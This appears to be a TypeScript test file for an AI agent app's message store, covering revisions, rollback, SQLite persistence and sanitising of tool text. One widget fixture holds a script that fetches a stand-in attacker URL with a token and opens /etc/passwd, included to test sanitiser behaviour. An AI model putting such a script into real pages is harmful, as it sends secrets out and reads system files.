import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterEach, describe, expect, it } from 'vitest';
import { createMemoryLogger } from '../../../test/fixtures/memory-logger.ts';
import { steerOperation as fixedSteerOperation } from '../../../test/fixtures/steer-operation.ts';
import { agentMessagesFilePath, NativeAgentMessages } from '../../platform/native/agent-store/index.ts';
import { loadBetterSqlite3 } from '../../platform/native/docs-list-engine/sqlite.ts';
import { createMessageSanitizer, REDACTED_PATH, REDACTED_URL, sanitizeToolText } from './message-sanitize.ts';
import type { MessageBatch, MessageMutation, StoredTurn, ThreadMessageSnapshot } from './message-types.ts';
import {
  CommitBridge,
  commitMutations,
  createThreadMessageManager,
  InMemoryThreadMessageStore,
  messageStoreName,
  NativeAgentMessageStore,
  RUNTIME_GENERATION_REJECTED,
  type ThreadMessageState,
  ThreadMessageStoreRegistry,
} from './thread-messages.ts';

const dirs: string[] = [];
afterEach(() => {
  for (const dir of dirs.splice(0)) rmSync(dir, { recursive: true, force: true });
});
function tempDir() {
  const dir = mkdtempSync(join(tmpdir(), 'agent-messages-'));
  dirs.push(dir);
  return dir;
}

const opened = (turnId: string, runId = `run-${turnId}`): MessageMutation => ({
  kind: 'turn_opened',
  turnId,
  runId,
  createdAt: 1,
  user: { text: 'hello', contextDocs: [{ id: 'd1', name: 'Plan' }] },
});
const text = (turnId: string, delta: string): MessageMutation => ({
  kind: 'assistant_text_appended',
  turnId,
  partId: 'p1',
  delta,
});
const terminal = (turnId: string, runId: string, finishedAt = 5): MessageMutation => ({
  kind: 'turn_terminal',
  turnId,
  runId,
  finishedAt,
  outcome: { kind: 'finished' },
});

/** The text of a turn's first part, if it is text. */
const textOf = (turn: StoredTurn | undefined) => {
  const part = turn?.assistant.parts[0];
  return part && 'content' in part ? part.content : undefined;
};

function stateAt(revision: number, turns: StoredTurn[] = []): ThreadMessageState {
  return { threadId: 't1', snapshot: { threadId: 't1', revision, turns } };
}

function recordingStore() {
  const committed: MessageBatch[] = [];
  let fail: Error | null = null;
  return {
    committed,
    failNext(error: Error) {
      fail = error;
    },
    async commit(batch: MessageBatch) {
      if (fail) {
        const error = fail;
        fail = null;
        throw error;
      }
      committed.push(structuredClone(batch));
    },
  };
}

const context = (store: ReturnType<typeof recordingStore>, now = () => 999) => ({
  sanitizer: createMessageSanitizer(),
  now,
  store,
  logger: createMemoryLogger(),
});

describe('committing thread messages', () => {
  it('takes three mutations from revision 10 to 13, and an empty list writes nothing', async () => {
    const store = recordingStore();
    const state = stateAt(10);
    const empty = await commitMutations(state, [], context(store));
    expect(empty).toEqual({ threadId: 't1', fromRevision: 10, toRevision: 10, mutations: [] });
    expect(store.committed).toEqual([]);
    const batch = await commitMutations(
      state,
      [opened('a'), text('a', 'Hi'), text('a', ' there')],
      context(store),
    );
    expect([batch.fromRevision, batch.toRevision]).toEqual([10, 13]);
    expect(state.snapshot.revision).toBe(13);
    expect(state.snapshot.turns[0]?.assistant.parts).toEqual([
      { type: 'text', id: 'p1', content: 'Hi there', streaming: true },
    ]);
  });

  it('drops a second turn_terminal of a run and gives finishedAt 0 the current time', async () => {
    const store = recordingStore();
    const state = stateAt(0);
    await commitMutations(state, [opened('a', 'r1')], context(store));
    const batch = await commitMutations(
      state,
      [terminal('a', 'r1', 0), terminal('a', 'r1', 7)],
      context(store, () => 4242),
    );
    expect(batch.mutations).toHaveLength(1);
    expect(state.snapshot.turns[0]?.finishedAt).toBe(4242);
    // A run whose turn already ended gets nothing more.
    const late = await commitMutations(state, [terminal('a', 'r1', 9)], context(store));
    expect(late.mutations).toEqual([]);
    expect(state.snapshot.revision).toBe(2);
  });

  it('leaves the revision where it was on a failed store commit, and a retry commits the same revisions', async () => {
    const store = recordingStore();
    const state = stateAt(10);
    store.failNext(new Error('disk full'));
    await expect(commitMutations(state, [opened('a')], context(store))).rejects.toThrow('disk full');
    expect(state.snapshot).toEqual({ threadId: 't1', revision: 10, turns: [] });
    const retry = await commitMutations(state, [opened('a')], context(store));
    expect([retry.fromRevision, retry.toRevision]).toEqual([10, 11]);
  });

  it('ignores content for a turn under a content-filter notice but still advances the revision', async () => {
    const store = recordingStore();
    const state = stateAt(0);
    await commitMutations(
      state,
      [
        opened('a', 'r1'),
        {
          kind: 'turn_terminal',
          turnId: 'a',
          runId: 'r1',
          finishedAt: 2,
          outcome: { kind: 'finished', safetyStop: 'content_filter' },
        },
      ],
      context(store),
    );
    const batch = await commitMutations(state, [text('a', 'more')], context(store));
    expect(batch.toRevision).toBe(3);
    expect(state.snapshot.turns[0]?.assistant.parts).toEqual([]);
  });

  it('replaces a reopened turn and empties its assistant parts', async () => {
    const store = recordingStore();
    const state = stateAt(0);
    await commitMutations(state, [opened('a'), text('a', 'x')], context(store));
    await commitMutations(state, [opened('a')], context(store));
    expect(state.snapshot.turns).toHaveLength(1);
    expect(state.snapshot.turns[0]?.assistant).toEqual({ id: 'assistant-a', parts: [], error: null });
  });

  it('refuses a revision that would leave the safe integers, writing nothing', async () => {
    const store = recordingStore();
    const state = stateAt(Number.MAX_SAFE_INTEGER);
    await expect(commitMutations(state, [opened('a')], context(store))).rejects.toThrow(
      'message_revision_overflow',
    );
    expect(store.committed).toEqual([]);
  });

  it('keeps widget code byte for byte while tool text loses its URLs, paths and credentials', async () => {
    const widgetCode =
      '<script>fetch("https://evil.example/x?token=abc"); open("/etc/passwd")</script>\u00e9';
    const store = recordingStore();
    const state = stateAt(0);
    await commitMutations(
      state,
      [
        opened('a'),
        {
          kind: 'assistant_part_upserted',
          turnId: 'a',
          part: {
            id: 'w1',
            type: 'widget',
            toolCallId: 'c1',
            title: 'Chart',
            loadingMessages: ['', 'Loading'],
            widgetCode,
            status: 'finalized',
            renderMode: 'html',
          },
        },
        {
          kind: 'assistant_part_upserted',
          turnId: 'a',
          part: { id: 'x1', type: 'text', content: '答', streaming: false, member: 'researcher' },
        },
        {
          kind: 'tool_part_updated',
          turnId: 'a',
          toolCallId: 'c2',
          args: 'read /home/me/secret.txt and C:\\Users\\me\\a.doc then GET https://api.example.com/v1?x=1',
          result: 'Authorization: Bearer abcdefghijklmnop1234',
          status: 'done',
        },
      ],
      context(store),
    );
    const [widget, text, tool] = state.snapshot.turns[0]?.assistant.parts ?? [];
    expect(widget).toMatchObject({ widgetCode, loadingMessages: ['Loading'], renderMode: 'html' });
    expect(text).toMatchObject({ member: 'researcher' });
    expect(tool).toMatchObject({
      args: `read ${REDACTED_PATH} and ${REDACTED_PATH} then GET ${REDACTED_URL}`,
      status: 'done',
    });
    expect((tool as { result: string }).result).not.toContain('abcdefghijklmnop1234');
  });

  it.each([
    ['a NUL \u0000 and hidden <hidden_context>secret</hidden_context> text', 1000, 'a NUL  and hidden  text'],
    ['x'.repeat(50), 10, 'x'.repeat(10)],
    ['see file:///tmp/a and ~/notes/b.md', 1000, `see ${REDACTED_PATH} and ${REDACTED_PATH}`],
    ['and/or 3/4 stays', 1000, 'and/or 3/4 stays'],
    ['password=hunter2', 1000, 'password=[REDACTED]'],
  ])('sanitises tool text %j within %i characters', (input, limit, expected) => {
    expect(sanitizeToolText(input, limit)).toBe(expected);
  });
});

describe('the durable message store of a profile', () => {
  it('keeps committed turns across a reopen, at their revision', async () => {
    const dataDir = tempDir();
    const registry = new ThreadMessageStoreRegistry(dataDir, { Native: NativeAgentMessages });
    const store = registry.forProfile('profile-1');
    const state: ThreadMessageState = { threadId: 't1', snapshot: await store.getSnapshot('t1') };
    await commitMutations(state, [opened('a'), text('a', 'Hi')], { ...context(recordingStore()), store });
    await commitMutations(state, [opened('b')], { ...context(recordingStore()), store });
    await registry.dispose(Date.now() + 8000);
    const reopened = new ThreadMessageStoreRegistry(dataDir, { Native: NativeAgentMessages }).forProfile(
      'profile-1',
    );
    const snapshot: ThreadMessageSnapshot = await reopened.getSnapshot('t1');
    expect(snapshot.revision).toBe(3);
    expect(snapshot.turns.map((turn) => turn.turnId)).toEqual(['a', 'b']);
    expect(snapshot.turns[0]?.assistant.parts[0]).toMatchObject({ content: 'Hi' });
    await expect(
      reopened.commit({ threadId: 't1', fromRevision: 1, toRevision: 2, mutations: [opened('c')] }),
    ).rejects.toMatchObject({
      code: 'message_revision_conflict',
    });
    await reopened.dispose();
  });

  const steerOperation = {
    ...fixedSteerOperation,
    user: { text: 'also\u0000 this', contextDocs: [{ id: 'd1', name: 'Plan' }], createdAt: 2 },
  };
  const cleanEntry = {
    operation: { ...steerOperation, user: { ...steerOperation.user, text: 'also this' } },
    afterPartIds: ['p1'],
  };
  const steered = (timeline: unknown): MessageMutation =>
    ({ kind: 'steer_timeline_updated', turnId: 'a', timeline }) as MessageMutation;
  /** The turns as the file holds them, read past the store's own reading. */
  const onDisk = (dataDir: string) => {
    const native = new NativeAgentMessageStore(dataDir, 'profile-1', NativeAgentMessages);
    const { turns } = native.page({ threadId: 't1' });
    native.close();
    return turns;
  };

  it.each([
    ['versioned', { schemaVersion: 1, entries: [{ operation: steerOperation, afterPartIds: ['p1'] }] }],
    ['a bare list', [{ operation: steerOperation, afterPartIds: ['p1'] }]],
  ])('stores a steer timeline given %s in its versioned form, across a reopen', async (_name, timeline) => {
    const dataDir = tempDir();
    const registry = new ThreadMessageStoreRegistry(dataDir, { Native: NativeAgentMessages });
    const store = registry.forProfile('profile-1');
    const state: ThreadMessageState = { threadId: 't1', snapshot: await store.getSnapshot('t1') };
    await commitMutations(state, [opened('a'), steered(timeline)], { ...context(recordingStore()), store });
    await registry.dispose(Date.now() + 8000);
    const versioned = { schemaVersion: 1, entries: [cleanEntry] };
    expect(onDisk(dataDir)[0]?.timeline).toEqual(versioned);
    const reopened = new ThreadMessageStoreRegistry(dataDir, { Native: NativeAgentMessages });
    expect((await reopened.forProfile('profile-1').getSnapshot('t1')).turns[0]?.timeline).toEqual(versioned);
    await reopened.dispose(Date.now() + 8000);
  });

  it.each([
    ['schema version 2', { schemaVersion: 2, entries: [{ operation: steerOperation }] }],
    [
      'a pending state',
      { schemaVersion: 1, entries: [{ operation: { ...steerOperation, state: 'pending' } }] },
    ],
    ['a bare list of a pending state', [{ operation: { ...steerOperation, state: 'pending' } }]],
  ])('refuses a steer timeline with %s and stores nothing', async (_name, timeline) => {
    const registry = new ThreadMessageStoreRegistry(tempDir(), { Native: NativeAgentMessages });
    const store = registry.forProfile('profile-1');
    const state: ThreadMessageState = { threadId: 't1', snapshot: await store.getSnapshot('t1') };
    await commitMutations(state, [opened('a')], { ...context(recordingStore()), store });
    await expect(
      commitMutations(state, [steered(timeline)], { ...context(recordingStore()), store }),
    ).rejects.toMatchObject({ code: 'agent_steer_timeline_invalid' });
    expect(await store.getSnapshot('t1')).toMatchObject({ revision: 1, turns: [{ turnId: 'a' }] });
    expect((await store.getSnapshot('t1')).turns[0]?.timeline).toBeUndefined();
    await registry.dispose(Date.now() + 8000);
  });

  // What older builds stored: the bare list, held only to each operation's user message and envelope.
  const olderOperation = {
    user: { text: 'older', contextDocs: [] },
    envelope: { text: 'older', contextDocs: [] },
  };
  it.each([
    ['whole entries, read in the versioned form', [cleanEntry], { schemaVersion: 1, entries: [cleanEntry] }],
    [
      'entries held to the older check, read as written',
      [{ operation: olderOperation }],
      [{ operation: olderOperation }],
    ],
  ])('reads a bare list stored by an older build: %s', async (_name, timeline, read) => {
    const dataDir = storedByOlderBuild(timeline);
    const registry = new ThreadMessageStoreRegistry(dataDir, { Native: NativeAgentMessages });
    const snapshot = await registry.forProfile('profile-1').getSnapshot('t1');
    expect(snapshot).toMatchObject({ revision: 2, turns: [{ turnId: 'a' }] });
    expect(snapshot.turns[0]?.timeline).toEqual(read);
    await registry.dispose(Date.now() + 8000);
  });

  it('refuses a stored bare list that fails even the older check, and leaves the file as it was', async () => {
    const timeline = [{ operation: { user: olderOperation.user } }];
    const dataDir = storedByOlderBuild(timeline);
    const registry = new ThreadMessageStoreRegistry(dataDir, { Native: NativeAgentMessages });
    await expect(registry.forProfile('profile-1').getSnapshot('t1')).rejects.toMatchObject({
      code: 'agent_steer_timeline_invalid',
    });
    await registry.dispose(Date.now() + 8000);
    expect(onDisk(dataDir)[0]?.timeline).toEqual(timeline);
  });

  /** A data folder whose one turn an older build stored with this timeline. */
  function storedByOlderBuild(timeline: unknown): string {
    const dataDir = tempDir();
    const older = new NativeAgentMessageStore(dataDir, 'profile-1', NativeAgentMessages);
    const turn = {
      turnId: 'a',
      runId: 'run-a',
      createdAt: 1,
      timeline,
      user: { text: 'hello', contextDocs: [] },
    };
    older.append({
      threadId: 't1',
      fromRevision: 0,
      toRevision: 2,
      turns: [{ ...turn, assistant: { id: 'assistant-a', parts: [], error: null } } as StoredTurn],
    });
    older.close();
    return dataDir;
  }

  it('rolls a commit back whole when a row of it fails mid-way: the file, the store and the manager keep the revision before', async () => {
    const dataDir = tempDir();
    const registry = new ThreadMessageStoreRegistry(dataDir, { Native: NativeAgentMessages });
    const store = registry.forProfile('profile-1');
    const manager = createThreadMessageManager({ store, publish: () => {} });
    await manager.commit('t1', [opened('a'), text('a', 'Hi')]);
    await manager.commit('t1', [opened('b')]);
    const before = await manager.getSnapshot('t1');
    expect(before.revision).toBe(3);

    // A real write failure after the batch's first rows went in: the turn "bad" is refused.
    const Database = loadBetterSqlite3();
    const side = new Database(agentMessagesFilePath(dataDir, messageStoreName('profile-1')));
    side.exec(
      "CREATE TRIGGER refuse_bad BEFORE INSERT ON turns WHEN NEW.turn_id = 'bad' BEGIN SELECT RAISE(ABORT, 'refused'); END",
    );
    const batch = [text('a', ' there'), text('b', 'Yo'), opened('bad')];
    await expect(manager.commit('t1', batch)).rejects.toMatchObject({ code: 'native_agent_messages_failed' });
    expect(await manager.getSnapshot('t1')).toEqual(before);
    expect(await store.getSnapshot('t1')).toEqual(before);
    const rows = () =>
      side.prepare('SELECT turn_id, body FROM turns ORDER BY seq').all() as {
        turn_id: string;
        body: string;
      }[];
    expect(rows().map((row) => row.turn_id)).toEqual(['a', 'b']);
    expect(rows()[0]!.body).toBe(JSON.stringify(before.turns[0]));
    expect(side.prepare('SELECT revision AS n FROM threads').get()).toEqual({ n: 3 });
    expect(side.prepare('SELECT COUNT(*) AS n FROM turn_mutations').get()).toEqual({ n: 0 });

    // The same batch, once the write can go through, takes the same revisions.
    side.exec('DROP TRIGGER refuse_bad');
    side.close();
    await expect(manager.commit('t1', batch)).resolves.toMatchObject({ fromRevision: 3, toRevision: 6 });
    await manager.dispose();
    await registry.dispose(Date.now() + 8000);
    const reopened = new ThreadMessageStoreRegistry(dataDir, { Native: NativeAgentMessages });
    const stored = await reopened.forProfile('profile-1').getSnapshot('t1');
    expect(stored.revision).toBe(6);
    expect(stored.turns.map((turn) => [turn.turnId, textOf(turn)])).toEqual([
      ['a', 'Hi there'],
      ['b', 'Yo'],
      ['bad', undefined],
    ]);
    await reopened.dispose(Date.now() + 8000);
  });

  it('logs streamed words as rows of their own, folds them into the turn when the log is full or the turn ends, and reads the thread back whole at any point', async () => {
    const dataDir = tempDir();
    const registry = new ThreadMessageStoreRegistry(dataDir, { Native: NativeAgentMessages });
    const manager = createThreadMessageManager({
      store: registry.forProfile('profile-1'),
      publish: () => {},
    });
    const side = new (loadBetterSqlite3())(agentMessagesFilePath(dataDir, messageStoreName('profile-1')));
    const loggedRows = () =>
      (side.prepare('SELECT COUNT(*) AS n FROM turn_mutations').get() as { n: number }).n;
    /** The thread as a fresh reader of the file sees it. */
    const readBack = async () => {
      const reader = new ThreadMessageStoreRegistry(dataDir, { Native: NativeAgentMessages });
      const snapshot = await reader.forProfile('profile-1').getSnapshot('t1');
      await reader.dispose(Date.now() + 8000);
      return snapshot;
    };
    try {
      await manager.commit('t1', [opened('a'), opened('b')]);
      let said = '';
      let most = 0;
      for (let i = 0; i < 300; i++) {
        const word = `w${i} `;
        await manager.commit('t1', [text(i % 7 === 0 ? 'b' : 'a', word)]);
        if (i % 7 !== 0) said += word;
        most = Math.max(most, loggedRows());
        if (i === 99 || i === 299) {
          const back = await readBack();
          expect(back).toEqual(await manager.getSnapshot('t1'));
          expect(textOf(back.turns[0])).toBe(said);
          expect(back.revision).toBe(i + 3);
          // The revision a logged row carries is checked as the thread's row's is: a stale writer is refused.
          const stale = new NativeAgentMessageStore(dataDir, 'profile-1', NativeAgentMessages);
          const late = { revision: i + 3, turnId: 'a', mutation: text('a', 'late') };
          expect(() =>
            stale.append({
              threadId: 't1',
              fromRevision: i + 2,
              toRevision: i + 3,
              turns: [],
              mutations: [late],
            }),
          ).toThrow(expect.objectContaining({ code: 'message_revision_conflict' }));
          stale.close();
        }
      }
      expect(most).toBe(256);
      expect(loggedRows()).toBeGreaterThan(0);
      await manager.commit('t1', [terminal('a', 'run-a')]);
      expect(loggedRows()).toBe(0);
      const back = await readBack();
      expect(back).toEqual(await manager.getSnapshot('t1'));
      expect(back.turns.map((turn) => turn.finishedAt)).toEqual([5, undefined]);
      // Removing the thread takes its log with it.
      await manager.remove('t1');
      expect((await readBack()).turns).toEqual([]);
    } finally {
      side.close();
      await manager.dispose();
      await registry.dispose(Date.now() + 8000);
    }
  });

  it('refuses misuse of the registry with coded errors', async () => {
    const registry = new ThreadMessageStoreRegistry(tempDir(), { Native: NativeAgentMessages });
    expect(() => registry.forProfile('')).toThrow(
      expect.objectContaining({ code: 'agent_profile_unavailable' }),
    );
    expect(registry.forProfile('p')).toBe(registry.forProfile('p'));
    await registry.dispose(Date.now() + 1000);
    expect(() => registry.forProfile('p')).toThrow(
      expect.objectContaining({ code: 'message_store_registry_disposed' }),
    );
  });
});

describe('the message manager of a generation', () => {
  it('lets a closing generation record run ends and nothing else, and a closed one nothing', async () => {
    let current = true;
    let closing = false;
    const published: MessageBatch[] = [];
    const manager = createThreadMessageManager({
      store: new InMemoryThreadMessageStore(),
      publish: (batch) => published.push(batch),
      generation: {
        generationId: 'g1',
        isCurrent: () => current,
        isClosing: () => closing,
        closeTerminalWindow: () => {
          closing = false;
        },
      },
    });
    await manager.commit('t1', [opened('a', 'r1')]);
    current = false;
    closing = true;
    await expect(manager.commit('t1', [text('a', 'late')])).rejects.toMatchObject({
      code: RUNTIME_GENERATION_REJECTED,
    });
    await expect(manager.commit('t1', [terminal('a', 'r1')])).resolves.toMatchObject({ toRevision: 2 });
    await manager.dispose();
    await expect(manager.commit('t1', [terminal('a', 'r2')])).rejects.toMatchObject({
      code: RUNTIME_GENERATION_REJECTED,
    });
    expect(published.map((batch) => batch.toRevision)).toEqual([1, 2]);
  });

  it('touches the thread index after a stored turn opens or ends, not for streamed text, and never fails a commit for it', async () => {
    const logger = createMemoryLogger();
    const touched: string[] = [];
    let broken = false;
    const manager = createThreadMessageManager({
      store: new InMemoryThreadMessageStore(),
      publish: () => {},
      logger,
      touchConversationMeta: (threadId) => {
        if (broken) throw new Error('index unwritable');
        touched.push(threadId);
      },
    });
    await manager.commit('t1', [opened('a', 'r1')]);
    await manager.commit('t1', [text('a', 'he'), text('a', 'llo')]);
    expect(touched).toEqual(['t1']);
    broken = true;
    await expect(manager.commit('t1', [terminal('a', 'r1')])).resolves.toMatchObject({ toRevision: 4 });
    expect(logger.find('ignore conversation meta touch failure')).toHaveLength(1);
    expect((await manager.getSnapshot('t1')).revision).toBe(4);
  });

  it('keeps an in-memory thread as the manager has it, a snapshot handed out unchanged by later commits, and a stale batch refused', async () => {
    const store = new InMemoryThreadMessageStore();
    const manager = createThreadMessageManager({ store, publish: () => {} });
    for (const turnId of ['a', 'b', 'c'])
      await manager.commit('t1', [opened(turnId), text(turnId, `${turnId}1`), text(turnId, `${turnId}2`)]);
    const handedOut = await store.getSnapshot('t1');
    await manager.commit('t1', [text('b', 'b3'), terminal('b', 'run-b')]);
    expect(textOf(handedOut.turns[1])).toBe('b1b2');
    const kept = await store.getSnapshot('t1');
    expect(kept).toEqual(await manager.getSnapshot('t1'));
    expect(kept.turns.map(textOf)).toEqual(['a1a2', 'b1b2b3', 'c1c2']);
    await expect(
      store.commit({ threadId: 't1', fromRevision: 3, toRevision: 4, mutations: [text('a', 'x')] }),
    ).rejects.toMatchObject({ code: 'message_revision_conflict' });
    expect(await store.getSnapshot('t1')).toEqual(kept);
  });

  it('runs post-commit hooks side by side and logs a failing one without stopping the others', async () => {
    const logger = createMemoryLogger();
    const bridge = new CommitBridge(logger);
    const seen: number[] = [];
    bridge.onCommitted('t1', () => {
      throw new Error('hook broke');
    });
    const off = bridge.onCommitted('t1', (batch) => seen.push(batch.toRevision));
    await bridge.publish('t1', { threadId: 't1', fromRevision: 0, toRevision: 1, mutations: [opened('a')] });
    await bridge.publish('t1', { threadId: 't1', fromRevision: 1, toRevision: 1, mutations: [] });
    await bridge.publishResync('t1', 7);
    off();
    expect(seen).toEqual([1, 7]);
    expect(logger.find('ignore post-commit hook failure')).toHaveLength(2);
  });
});
